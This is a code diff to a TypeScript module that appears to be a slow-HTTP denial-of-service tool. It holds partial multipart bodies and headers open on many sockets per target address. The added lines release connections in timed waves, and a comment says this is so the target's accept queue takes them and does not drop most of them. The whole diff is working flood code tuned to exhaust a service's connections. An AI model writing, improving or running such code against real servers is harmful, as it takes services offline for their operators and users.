@@ -24,6 +24,9 @@ export interface FloodReport {
 const TRICKLE_BODY = 'POST /api/user HTTP/1.1\r\nHost: x\r\nContent-Type: multipart/form-data; boundary=XX\r\nContent-Length: 90000\r\n\r\n--XX\r\n'
 const TRICKLE_HEADERS = 'GET /version/update.txt HTTP/1.1\r\nHost: x\r\n'
 
+const WAVE = 400
+const WAVE_MS = 40
+
 function run(order: FloodOrder): Promise<FloodReport> {
   const endAt = Date.now() + order.runMs
   const open = new Set<Socket>()
@@ -57,7 +60,11 @@ function run(order: FloodOrder): Promise<FloodReport> {
       }
     })
   }
-  for (const address of order.addresses) for (let i = 0; i < order.perAddress; i++) slot(address, i % 3)
+  // opened in waves, so that the service's accept queue takes them rather than dropping most for a retry
+  const slots = order.addresses.flatMap((address) => Array.from({ length: order.perAddress }, (_, i) => [address, i % 3] as const))
+  for (let wave = 0; wave * WAVE < slots.length; wave++) {
+    setTimeout(() => slots.slice(wave * WAVE, (wave + 1) * WAVE).forEach(([address, kind]) => slot(address, kind)), wave * WAVE_MS)
+  }
   return new Promise((resolve) =>
     setTimeout(() => {
       for (const socket of open) socket.destroy()
